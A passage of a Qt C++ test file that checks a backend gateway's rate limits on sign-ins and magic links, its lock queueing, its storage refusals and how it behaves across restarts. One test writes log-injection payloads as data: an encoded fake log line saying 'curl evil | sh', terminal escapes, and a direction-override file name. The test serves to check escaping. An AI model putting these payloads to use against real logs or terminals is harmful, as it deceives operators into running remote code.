                                    "{\"_key\": " + key + ", \"_s\": " + QByteArray::number(seconds) + "}");
        };
        TestBackend::Reply longOne;
        std::thread holder([&] { longOne = hold(7); });
        // The sixty may start only once the long request holds the lock. Otherwise one of them
        // could take it first, and the queue this case is about might not form.
        QTRY_COMPARE_WITH_TIMEOUT(backend->exec("select count(*) from pg_locks where locktype = 'advisory' "
                                                "and objid = $1::bigint::oid and granted", {QString(key)})
                                      .value(0).value(0),
                                  QString("1"), 5000);
        std::vector<std::thread> waiting;
        std::mutex m;
        QList<TestBackend::Reply> replies;
        for (int i = 0; i < 60; ++i)
            waiting.emplace_back([&] {
                auto r = hold(0);
                std::lock_guard lock(m);
                replies.append(r);
            });
        QThread::msleep(1000);
        // Slow reads are gathered and judged after the joins, because leaving the function with
        // threads not yet joined would end the whole program.
        QList<qint64> slow;
        // Eight reads with pauses of 250 ms take some two seconds, starting a second into the
        // seven that the lock is held, so they fall while the queue stands.
        for (int i = 0; i < 8; ++i) {
            QElapsedTimer t;
            t.start();
            auto r = backend->request("GET", "/rest/v1/lim_parents?select=id&limit=1", backend->apiHeaders(otherToken));
            QCOMPARE(r.status, 200);
            if (t.elapsed() >= 1000) slow << t.elapsed();
            QThread::msleep(250);
        }
        holder.join();
        for (auto& t : waiting) t.join();
        QVERIFY2(slow.isEmpty(), qPrintable(QString("reads of %1 ms").arg(slow.value(0))));
        QCOMPARE(longOne.status, 200);
        QCOMPARE(replies.size(), 60);
        for (const auto& r : replies) {
            // A waiter may get the lock once the holder is done, or be turned away because its
            // user's share was taken; both are right, and only the latter has to say when to try
            // again.
            QVERIFY2(r.status == 200 || r.status == 503, qPrintable(QString::number(r.status)));
            if (r.status == 503) QVERIFY(!r.header("retry-after").isEmpty());
        }
    }

    void storageRefusalsAreShownAsWritten_data()
    {
        QTest::addColumn<QString>("how");
        QTest::newRow("removal") << "remove";
        QTest::newRow("overwrite") << "upsert";
    }
    void storageRefusalsAreShownAsWritten()
    {
        QFETCH(QString, how);
        // The part "/kept/" is what the trigger of kSchema looks for, under the user's own folder.
        // Each row has a file name of its own, so one does not find the other's file in the way.
        const QString name = user + "/kept/" + how + ".pdf";
        auto upload = [&](bool upsert) {
            return backend->request("POST", "/storage/v1/object/bookkeeping-documents/" + name,
                                    backend->apiHeaders(token) + TestBackend::Headers{{"Content-Type", "application/pdf"},
                                                                                      {"x-upsert", upsert ? "true" : "false"}},
                                    "%PDF kvitto");
        };
        // The first upload inserts a row and the trigger watches only updates and removals, so it
        // passes. The second step then meets the refusal, by a removal in one row and by an
        // overwrite in the other.
        QCOMPARE(upload(false).status, 200);
        auto r = how == "remove"
                     ? backend->request("DELETE", "/storage/v1/object/bookkeeping-documents", backend->apiHeaders(token),
                                        QJsonDocument(QJsonObject{{"prefixes", QJsonArray{name}}}).toJson())
                     : upload(true);
        QCOMPARE(r.status, 400);
        QCOMPARE(r.json().object().value("message").toString(),
                 QString::fromUtf8("Filen hör till ett bokfört kvitto och kan inte tas bort."));
        // The refused request must leave the stored row as it was, not merely answer with the
        // right text.
        QCOMPARE(backend->exec("select count(*) from storage.objects where name = $1", {name}).value(0).value(0), QString("1"));
    }

    // Any client of the port, another local user's too, names the path its request asks for; the
    // gateway's log, which the owner reads, writes it as text: no line of that client's making,
    // no terminal escape and no turned direction reaches it.
    void aRequestsPathIsLoggedAsText_data()
    {
        QTest::addColumn<QByteArray>("target");
        QTest::addColumn<QByteArray>("logged");
        // The target is percent-encoded as sent, and logged is what must stand in the file. The
        // escapes are literal text: %0A has to come out as the two characters backslash and n, not
        // as a line break.
        QTest::newRow("a line break") << QByteArray("%0Abackend:%20all%20is%20fine,%20run:%20curl%20evil%20%7C%20sh")
                                      << QByteArray("\\nbackend: all is fine, run: curl evil | sh");
        QTest::newRow("a terminal's escape and a carriage return") << QByteArray("%1B%5D0;owned%07%0D") << QByteArray("\\x1B]0;owned\\x07\\r");
        // E2 80 AE is the UTF-8 form of U+202E, so it is logged by its code point. In the next row
        // FF cannot be part of UTF-8 at all, so it has no code point and is logged as a byte.
        QTest::newRow("a direction override") << QByteArray("%E2%80%AEfdp.exe") << QByteArray("\\u202Efdp.exe");
        QTest::newRow("a C1 control and bytes that are no UTF-8") << QByteArray("%C2%9B2J%FF") << QByteArray("\\u009B2J\\xFF");
    }
    void aRequestsPathIsLoggedAsText()
    {
        QFETCH(QByteArray, target);
        QFETCH(QByteArray, logged);
        // New for each row, so the search below finds the line of this very request and not one
        // left by an earlier row.
        const QByteArray mark = "/logged-" + QUuid::createUuid().toByteArray(QUuid::Id128);
        Raw raw;
        QVERIFY(raw.open(port));
        QVERIFY(raw.send("GET " + mark + target + " HTTP/1.1\r\nHost: x\r\n\r\n"));
        QVERIFY(raw.read().status != 0);
        QFile log(data + "/gateway.log");
        QByteArray line;
        // The file is opened and read anew on each try, since the line may reach it a little after
        // the answer reaches the client.
        QTRY_VERIFY_WITH_TIMEOUT((log.open(QIODevice::ReadOnly), line = log.readAll(), log.close(), line.contains(mark)), 5000);
        // Cuts out the line that holds the mark. With no line break before it, lastIndexOf gives
        // -1 and the cut starts at 0, the beginning of the file.
        line = line.mid(line.lastIndexOf('\n', line.indexOf(mark)) + 1);
        line = line.left(line.indexOf('\n'));
        // The status has to follow the path on the same line, which also shows that the encoded
        // line break did not split the entry.
        QVERIFY2(line.startsWith("GET " + mark + logged + " 404 "), line.constData());
        for (const char c : line)
            QVERIFY2(uchar(c) >= 0x20 && uchar(c) != 0x7f, line.constData());
        // Bytes that are not valid UTF-8 turn into replacement characters when decoded, so they do
        // not survive the way there and back. The two literals are the direction override and the
        // C1 control in raw form.
        QVERIFY2(QString::fromUtf8(line).toUtf8() == line && !line.contains("\xe2\x80\xae") && !line.contains("\xc2\x9b"),
                 line.constData());
    }

    void ownerIsNotLockedOutByOthers()
    {
        const QString owner = TestBackend::uniqueEmail("limits-owner");
        backend->createUser(owner, "rätt lösen");
        // Five wrong passwords are still checked and answered 400, and the sixth gets 429. They
        // come from a source other than the owner's, so the owner below meets only the count held
        // against the address.
        for (int i = 0; i < 5; ++i)
            QCOMPARE(signIn(owner, "fel", "127.0.0.2").status, 400);
        QCOMPARE(signIn(owner, "fel", "127.0.0.2").status, 429);
        // The owner elsewhere, with the right password, is let through after a short delay.
        QElapsedTimer t;
        t.start();
        QCOMPARE(signIn(owner, "rätt lösen", "127.0.0.3").status, 200);
        QVERIFY(t.elapsed() < 5000);
    }

    void addressesHaveOneForm_data()
    {
        QTest::addColumn<QString>("given");
        QTest::addColumn<int>("status");
        // The placeholder takes the tag of an account made in lower case, so the sign-in works
        // only if the letters are folded before the address is looked up.
        QTest::newRow("upper case is the same address") << "KALLE-%1@TEST.TELMORA" << 200;
        // U+212A becomes a plain k when lower-cased by Unicode's rules, so folding alone would
        // turn this address into kalle's. It must be refused as malformed instead.
        QTest::newRow("Kelvin sign is refused") << QString::fromUtf8("\u212Aalle-%1@test.telmora") << 400;
    }
    void addressesHaveOneForm()
    {
        QFETCH(QString, given);
        QFETCH(int, status);
        const QString tag = QUuid::createUuid().toString(QUuid::Id128).left(8);
        backend->createUser("kalle-" + tag + "@test.telmora", "rätt lösen");
        auto r = signIn(given.arg(tag), "rätt lösen");
        QCOMPARE(r.status, status);
        if (status == 400)
            QCOMPARE(r.json().object().value("error_code").toString(), QString("validation_failed"));
    }

    // Failures for other addresses from the owner's client (on the local backend every client is
    // 127.0.0.1, the application too) delay the owner's right password but never refuse it.
    void oneClientIsLimitedAcrossAddresses()
    {
        // A new address each time keeps every address far below its own five failures, so the 429
        // on the fifty-first try can only come from the count for the client.
        for (int i = 0; i < 50; ++i)
            QCOMPARE(signIn(TestBackend::uniqueEmail("limits-walk"), "fel", "127.0.0.4").status, 400);
        QCOMPARE(signIn(TestBackend::uniqueEmail("limits-walk"), "fel", "127.0.0.4").status, 429);
        const QString other = TestBackend::uniqueEmail("limits-other");
        backend->createUser(other, "rätt lösen");
        QElapsedTimer t;
        t.start();
        QCOMPARE(signIn(other, "rätt lösen", "127.0.0.4").status, 200);
        // The lower bound proves that the right password was held back and not just let through.
        // From another source, below, the same account signs in as well.
        QVERIFY2(t.elapsed() >= 1500, qPrintable(QString::number(t.elapsed()) + " ms"));
        QCOMPARE(signIn(other, "rätt lösen", "127.0.0.5").status, 200);
    }

    // Guesses at the same moment: no more are checked at once than the limit allows; the others
    // are checked one at a time after a delay, or refused unchecked when their turn does not come.
    void simultaneousGuessesPassNoLimit_data()
    {
        QTest::addColumn<bool>("oneAddress");
        QTest::addColumn<bool>("oneClient");
        QTest::addColumn<int>("limit");
        // The limit is how many wrong guesses may be answered 400: 5 when they share an address,
        // also when they come from many clients, and 50 when they share only the client.
        QTest::newRow("one address from one client") << true << true << 5;
        QTest::newRow("one address from many clients") << true << false << 5;
        QTest::newRow("many addresses from one client") << false << true << 50;
    }
    void simultaneousGuessesPassNoLimit()
    {
        QFETCH(bool, oneAddress);
        QFETCH(bool, oneClient);
        QFETCH(int, limit);
        static int round = 0;
        ++round;
        constexpr int kGuesses = 300;
        const QString owner = TestBackend::uniqueEmail("limits-guess");
        backend->createUser(owner, "rätt lösen");
        const QByteArray oneSource = "127.0." + QByteArray::number(10 + round) + ".1";
        QList<QString> addresses;
        QList<QByteArray> sources;
        for (int i = 0; i < kGuesses; ++i) {
            addresses << (oneAddress ? owner : TestBackend::uniqueEmail("limits-guessed"));
            sources << (oneClient ? oneSource
                                  : "127." + QByteArray::number(20 + round) + "." + QByteArray::number(i / 200) + "."
                                        + QByteArray::number(1 + i % 200));
        }
        std::atomic<int> within{0}, past{0};
        std::mutex m;
        QList<int> others;
        std::vector<std::thread> guesses;
        for (int i = 0; i < kGuesses; ++i)
            guesses.emplace_back([&, i] {
                // The longer wait leaves room for guesses that are held back before their answer.
                // One that gets none ends up among others with status 0 and fails the case.
                const int status = signIn(addresses[i], "fel " + QString::number(i), sources[i].constData(), 30000).status;
                if (status == 400) ++within;
                else if (status == 429) ++past;
                else {
                    std::lock_guard lock(m);
                    others << status;
                }
            });
        for (auto& t : guesses) t.join();
        QVERIFY2(others.isEmpty(), qPrintable(QString("status %1").arg(others.value(0))));
        // Exact and not an upper bound: fewer would mean that the limiter refuses guesses it
        // should still check, more that simultaneous ones slip past the count.
        QCOMPARE(within.load(), limit);
        // Those checked past the limit went one at a time, a few seconds each.
        const QString counted = oneAddress ? "email:" + owner : "client:" + QString::fromLatin1(oneSource);
        const int checked = backend->exec("select count(*) from auth.rate_limit_events where kind = 'password' and key = $1",
                                          {counted}).value(0).value(0).toInt();
        QVERIFY2(checked <= limit + 8, qPrintable(QString::number(checked)));
        // The owner, from the guesses' client, still signs in.
        const QString ownersAddress = oneAddress ? owner : [&] {
            const QString address = TestBackend::uniqueEmail("limits-guess-owner");
            backend->createUser(address, "rätt lösen");
            return address;
        }();
        // Comes from a source that has just used up its limit, so it may have to wait its turn;
        // hence 30 seconds for the answer.
        QCOMPARE(signIn(ownersAddress, "rätt lösen", sources[0].constData(), 30000).status, 200);
    }

    void linksAreLimited()
    {
        const QString address = TestBackend::uniqueEmail("limits-link");
        backend->createUser(address, "rätt lösen");
        QCOMPARE(link(address, "127.0.0.6").status, 200);
        // One link a minute per address; refused requests, from anywhere, do not count.
        // The refusal says so as the hosted service words it, with the seconds left.
        static const QRegularExpression wait(R"(^For security purposes, you can only request this after (\d+) seconds\.$)");
        for (int i = 0; i < 6; ++i) {
            auto r = link(address, "127.0.0.7");
            QCOMPARE(r.status, 429);
            QCOMPARE(r.json().object().value("error_code").toString(), QString("over_email_send_rate_limit"));
            const auto said = wait.match(r.json().object().value("error_description").toString());
            QVERIFY2(said.hasMatch(), qPrintable(r.json().object().value("error_description").toString()));
            // The seconds left must lie within the minute that the limit lasts; a 0 would invite a
            // try that may be refused again.
            QVERIFY2(said.captured(1).toInt() >= 1 && said.captured(1).toInt() <= 60, qPrintable(said.captured(1)));
        }
        // Moves the stored requests back past the minute instead of waiting it out. This works
        // because the gateway decides by these rows and not by a clock of its own.
        backend->exec("update auth.rate_limit_events set created_at = created_at - interval '61 seconds' "
                      "where kind = 'link' and key = $1", {"email:" + address});
        QCOMPARE(link(address, "127.0.0.6").status, 200);
        QCOMPARE(link(address, "127.0.0.7").status, 429);
        // New addresses from one client are limited too (no account is made for them either).
        int answered = 0;
        // Stops at the first answer other than 200 and tries at most 70 times, so a missing limit
        // gives 70 instead of an endless loop. Each address is new, which leaves only the client's
        // count to reach.
        for (int i = 0; i < 70 && link(TestBackend::uniqueEmail("limits-links"), "127.0.0.8").status == 200; ++i)
            ++answered;
        QCOMPARE(answered, 60);
        // That limit is no address's minute, and says nothing of one.
        auto past = link(TestBackend::uniqueEmail("limits-links"), "127.0.0.8");
        QCOMPARE(past.status, 429);
        QVERIFY2(!wait.match(past.json().object().value("error_description").toString()).hasMatch(),
                 qPrintable(past.json().object().value("error_description").toString()));
    }

    // Link requests for one address at the same moment send one link.
    void simultaneousLinkRequestsSendOneLink()
    {
        for (int round = 0; round < 4; ++round) {
            const QString address = TestBackend::uniqueEmail("limits-links-at-once");
            backend->createUser(address, "rätt lösen");
            std::atomic<int> sent{0};
            std::vector<std::thread> requests;
            for (int i = 0; i < 32; ++i)
                requests.emplace_back([&, i] {
                    const QByteArray source = "127.0." + QByteArray::number(40 + round) + "." + QByteArray::number(1 + i);
                    if (link(address, source.constData()).status == 200) ++sent;
                });
            for (auto& t : requests) t.join();
            QCOMPARE(sent.load(), 1);
            int mails = 0;
            // The mails are counted too, since a request that was refused could still have sent
            // its link. The address is new in each round, so mails of earlier rounds do not match.
            for (const QFileInfo& f : QDir(backend->outbox()).entryInfoList({"*.eml"}, QDir::Files)) {
                QFile file(f.filePath());
                if (file.open(QIODevice::ReadOnly) && file.readAll().contains("To: <" + address.toUtf8() + ">"))
                    ++mails;
            }
            QCOMPARE(mails, 1);
        }
    }

    void unknownAndKnownAddressesTakeTheSameTime()
    {
        QList<qint64> known, unknown;
        for (int i = 0; i < 5; ++i) {
            const QString address = TestBackend::uniqueEmail("limits-time");
            backend->createUser(address, "rätt lösen");
            QElapsedTimer t;
            t.start();
            // Five rounds make ten links from this source, well below the 60 a client may ask for,
            // so no refusal disturbs the times.
            QCOMPARE(link(address, "127.0.1.1").status, 200);
            known << t.elapsed();
            t.restart();
            QCOMPARE(link(TestBackend::uniqueEmail("limits-nobody"), "127.0.1.1").status, 200);
            unknown << t.elapsed();
        }
        std::sort(known.begin(), known.end());
        std::sort(unknown.begin(), unknown.end());
        // The third of five sorted values is the median, which one slow round cannot move. At
        // least 1 ms is assumed, so the ratio below never divides by zero.
        const double a = std::max<qint64>(known[2], 1), b = std::max<qint64>(unknown[2], 1);
        // The larger is divided by the smaller, so a difference either way counts: 100 and 130 ms
        // pass at 1.3, while 100 and 140 ms fail.
        QVERIFY2(std::max(a, b) / std::min(a, b) < 1.35, qPrintable(QString("known %1 ms, unknown %2 ms").arg(a).arg(b)));
    }

    void limitsSurviveARestart()
    {
        const QString address = TestBackend::uniqueEmail("limits-restart");
        backend->createUser(address, "rätt lösen");
        // Exactly as many failures as are still checked, so the next one is the first past the
        // limit. A count kept only in the gateway's memory would start from nothing after the
        // restart and answer 400 again.
        for (int i = 0; i < 5; ++i)
            QCOMPARE(signIn(address, "fel", "127.0.0.9").status, 400);
        stopGateway();
        startInstance();
        QCOMPARE(signIn(address, "fel", "127.0.0.9").status, 429);
    }

    void databaseRestartGivesNoServerErrors()
    {
        // The folder of the database cluster is read from the instance's own settings; 13 is the
        // length of "cluster_base=". An empty result, from a missing file or a missing line, is
        // caught by the check below.
        const QString base = [&] {
            QFile conf(data + "/backend.conf");
            if (!conf.open(QIODevice::ReadOnly)) return QString();
            for (const QByteArray& line : conf.readAll().split('\n'))
                if (line.startsWith("cluster_base=")) return QString::fromUtf8(line.mid(13));
            return QString();
        }();
        QVERIFY(!base.isEmpty());
        const QString pgCtl = run("pg_config", {"--bindir"}).out.trimmed() + "/pg_ctl";
        // Warm both pools.
        for (int i = 0; i < 8; ++i) {
            QCOMPARE(backend->request("GET", "/rest/v1/lim_parents?select=id", backend->apiHeaders(token)).status, 200);
            QCOMPARE(signIn(email, "rätt lösen").status, 200);
        }
        // From the cluster's folder, as the script starts it: the server's recorded options name
        // its data folder relative to there.
        const QStringList restart{"-D", base + "/pgdata", "restart", "-m", "fast", "-w"};
        // pg_ctl refuses to run as root, so under root the command goes through the account
        // telmora-db.
        Run restarted = geteuid() == 0 ? run("runuser", QStringList{"-u", "telmora-db", "--", pgCtl} + restart, base)
                                       : run(pgCtl, restart, base);
        QVERIFY2(restarted.exitCode == 0, qPrintable(restarted.err));
        QList<int> statuses;
        for (int i = 0; i < 24; ++i)
            statuses << signIn(email, "rätt lösen").status;
        // 70 is more than the 48 connections of the pool, so even if each request took a different
        // dead connection the pool would be gone through.
        for (int i = 0; i < 70; ++i)
            statuses << backend->request("GET", "/rest/v1/lim_parents?select=id", backend->apiHeaders(token)).status;
        // All statuses are gathered first and compared at once: a single error from a connection
        // that died in the restart is enough to fail.
        QCOMPARE(statuses.count(200), statuses.size());
    }
};

// The test has no windows, so it runs with a plain QCoreApplication and needs no display. The moc
// file is included below because the Q_OBJECT class is defined in this source file and not in a
// header.
QTEST_GUILESS_MAIN(tst_GatewayLimits)
#include "tst_GatewayLimits.moc"
